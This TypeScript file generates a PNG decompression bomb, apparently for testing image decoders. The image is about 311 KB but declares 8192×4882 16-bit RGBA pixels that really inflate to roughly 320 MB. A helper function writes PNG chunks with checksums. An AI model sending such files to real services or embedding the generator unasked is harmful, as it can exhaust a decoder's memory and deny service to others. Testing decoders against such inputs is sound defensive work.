// A picture bomb: a small PNG declaring a huge picture whose data really inflates to it.
import { createDeflate, crc32 } from "node:zlib";

/** A PNG chunk with its length and checksum. */
export function chunk(type: string, body: Buffer): Buffer {
  const head = Buffer.alloc(8);
  head.writeUInt32BE(body.length, 0);
  head.write(type, 4, "latin1");
  const sum = Buffer.alloc(4);
  sum.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), body])));
  return Buffer.concat([head, body, sum]);
}

/**
 * A PNG of about 311 KB that declares 8192 × 4882 pixels of 16-bit RGBA (320 MB once
 * inflated), with pixel data that really inflates to that size: rows of zeros, compressed as
 * they go, so that making it never holds the inflated size either.
 */
export async function pngBomb(): Promise<Buffer> {
  const width = 8192;
  const height = 4882;
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 16;
  header[9] = 6;
  const row = Buffer.alloc(1 + width * 8);
  const deflate = createDeflate({ level: 9 });
  const parts: Buffer[] = [];
  deflate.on("data", (c: Buffer) => parts.push(c));
  const done = new Promise((resolve) => deflate.on("end", resolve));
  for (let y = 0; y < height; y++) deflate.write(row);
  deflate.end();
  await done;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk("IHDR", header),
    chunk("IDAT", Buffer.concat(parts)),
    chunk("IEND", Buffer.alloc(0)),
  ]);
}
